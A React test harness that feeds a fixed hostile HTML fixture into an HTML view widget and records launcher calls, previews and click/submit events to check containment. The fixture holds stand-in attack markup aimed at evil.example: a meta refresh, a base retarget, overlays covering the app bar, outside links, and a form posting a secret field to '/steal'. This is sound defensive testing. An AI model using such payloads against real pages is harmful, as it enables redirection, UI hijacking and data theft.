/*
 * Renders a fixed piece of hostile HTML through the HTML view and writes down what gets out of it.
 * While mounted, the page swaps in its own launcher and its own picture preview, and listens on
 * the document for clicks and submits. What these catch goes into state and is drawn as lists
 * under the view, where a test can read it. Unmounting puts the preview back and clears the
 * launcher.
 */
import { useEffect, useState } from 'react';
import type { File } from '@model/entity/file';
import { setLauncher } from '@platform/launcher';
import { EnvConfig } from '@config/env_config';
import { VqHtmlWidget } from '@widgets/html_view';
import { ImagePreview } from '@widgets/preview';

// The HTML view fed a hostile page of platform HTML, inside a frame standing in for the app: its own
// title bar, a counter button whose state a reload would lose, and a record of what the view asked of
// the launcher and the picture preview, and of every click the document saw after the view.

const PNG =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAIAAAACCAYAAABytg0kAAAAFklEQVR4nGP8z8DwnwEIGBkZGBgYAAAfBAIB1pG1zQAAAABJRU5ErkJggg==';

/**
 * Each piece tries a different way out. The meta refresh and base would move or retarget the page,
 * and the style and positioned blocks would hide or cover the title bar, whose class the style
 * names. Then come links of several kinds, forms and buttons with outside addresses, an image map
 * and an SVG link. The label names the id of the counter button, so a click on it that got through
 * would raise the count.
 */
const HOSTILE = `
<meta http-equiv="refresh" content="0;url=https://evil.example/meta">
<base href="https://evil.example/">
<style>.harness-app-bar{display:none} body{background:red}</style>
<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(255,0,0,.8)">遮罩一</div>
<div style="position:absolute;top:-3000px;left:0;width:100vw;height:2990px;z-index:99999;background:rgba(255,0,0,.8)">遮罩二</div>
<div style="position:sticky;top:0;z-index:999;background:red">粘顶</div>
<p><a href="https://evil.example/a1">外链一</a></p>
<p><a href="http://evil.example/plain">明文链</a></p>
<p><a href="#top">锚点链</a> <a href="/custom/elsewhere">相对链</a></p>
<p><a href="https://evil.example/t" target="_blank">新窗链</a></p>
<p><a href="https://evil.example/pic"><img alt="链图" src="${PNG}" width="60" height="30"></a></p>
<form action="https://evil.example/steal" method="post">
  <input name="q" placeholder="输入框" value="机密">
  <input type="image" alt="图片按钮" src="${PNG}">
  <button type="submit">提交表单</button>
</form>
<form><button>无址按钮</button><select name="s"><option>选项</option></select><textarea name="t">文本域</textarea></form>
<button formaction="https://evil.example/fa">外址按钮</button>
<map name="m"><area href="https://evil.example/area" shape="rect" coords="0,0,300,300" alt="热区"></map>
<p><img usemap="#m" alt="地图图" src="${PNG}" width="60" height="30"></p>
<p><svg width="120" height="20"><a href="https://evil.example/svg"><text x="0" y="15">矢量链</text></a></svg></p>
<p><label for="harness-counter">标签</label></p>
<details><summary>摘要</summary>详情</details>
<p>尾声</p>
`;

export default function HtmlViewHarness() {
  const [count, setCount] = useState(0);
  const [opened, setOpened] = useState<string[]>([]);
  const [previews, setPreviews] = useState<string[]>([]);
  const [clicks, setClicks] = useState<string[]>([]);

  useEffect(() => {
    // Falls back to the production setting when the query names no env.
    EnvConfig.env = new URLSearchParams(location.search).get('env') ?? 'prod';
    setLauncher({
      openUrl: async (url) => {
        // Records the address and reports success without leaving the page. The effect runs once,
        // so its closures hold the first render's arrays; the updates must build on the previous
        // state or earlier entries would be lost.
        setOpened((o) => [...o, url]);
        return true;
      },
      dial: async () => false,
    });
    // Kept so that the cleanup can restore it, because ImagePreview is shared by the whole page.
    const preview = ImagePreview.preview;
    ImagePreview.preview = (files: readonly File[]) => {
      setPreviews((p) => [...p, ...files.map((f) => f.path ?? '')]);
      // The handle is already closed, so a caller that waits for the preview to end is not held
      // up.
      return { close: () => undefined, closed: Promise.resolve() } as unknown as ReturnType<typeof preview>;
    };
    // Bubbling to the document comes after the view's own handler: a sign that the click was handled.
    const seen = (e: Event) =>
      setClicks((c) => [...c, `${e.type}:${e.defaultPrevented ? 'cancelled' : 'default'}`]);
    // Entries read like "click:cancelled" or "submit:default"; the second would mean that a form
    // was about to be sent by the browser.
    document.addEventListener('click', seen);
    document.addEventListener('submit', seen);
    return () => {
      document.removeEventListener('click', seen);
      document.removeEventListener('submit', seen);
      ImagePreview.preview = preview;
      setLauncher(undefined);
    };
  }, []);

  // Preview paths are cut to 22 characters, which for the inline picture leaves exactly
  // "data:image/png;base64,".
  return (
    <div>
      <header
        className="harness-app-bar"
        data-testid="app-bar"
        style={{ position: 'sticky', top: 0, zIndex: 100, height: 44, background: '#FFFFFF' }}
      >
        <h1 style={{ margin: 0, fontSize: 17 }}>资讯详情</h1>
      </header>
      <button id="harness-counter" data-testid="counter" onClick={() => setCount((n) => n + 1)}>
        计数 {count}
      </button>
      <div data-testid="view" style={{ padding: '0 16px' }}>
        <VqHtmlWidget html={HOSTILE} />
      </div>
      <ol data-testid="opened">
        {opened.map((u, i) => (
          <li key={i}>{u}</li>
        ))}
      </ol>
      <ol data-testid="previews">
        {previews.map((u, i) => (
          <li key={i}>{u.slice(0, 22)}</li>
        ))}
      </ol>
      <p data-testid="clicks">{clicks.join(' ')}</p>
    </div>
  );
}
